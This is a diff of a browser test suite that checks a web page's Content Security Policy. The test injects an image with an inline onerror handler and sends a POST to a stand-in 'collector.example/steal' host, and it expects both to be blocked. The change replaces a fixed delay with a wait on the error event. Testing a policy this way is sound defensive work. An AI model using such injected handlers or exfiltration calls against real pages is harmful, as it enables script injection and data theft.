@@ -49,7 +49,7 @@ test('the page and its server carry the policy and the header-only protections',
 test('every screen opens without a policy violation', async ({ page, appUrl, devnet }) => {
   expect(SCREENS.length).toBeGreaterThan(10);
   const violations = await watchViolations(page);
-  await importDemo(page, appUrl, devnet!);
+  await importDemo(page, appUrl, devnet);
   expect(await violations()).toEqual([]);
   for (const screen of SCREENS) {
     // a fresh load each time, so a screen's own start-up runs under the policy
@@ -83,13 +83,16 @@ test.describe('provoked on purpose', () => {
       const w = window as unknown as { __ran?: boolean };
       const img = document.createElement('img');
       img.setAttribute('onerror', 'window.__ran = true');
+      // the injected handler comes first in the error's dispatch: once this listener has run,
+      // the handler has run too, unless the policy stopped it
+      const failed = new Promise((r) => img.addEventListener('error', r, { once: true }));
       img.src = 'data:,not-a-picture';
       document.body.append(img);
       const fetched = await fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
         () => 'sent',
         () => 'blocked',
       );
-      await new Promise((r) => setTimeout(r, 200));
+      await failed;
       return { ran: w.__ran === true, fetched };
     });
     expect(outcome).toEqual({ ran: false, fetched: 'blocked' });
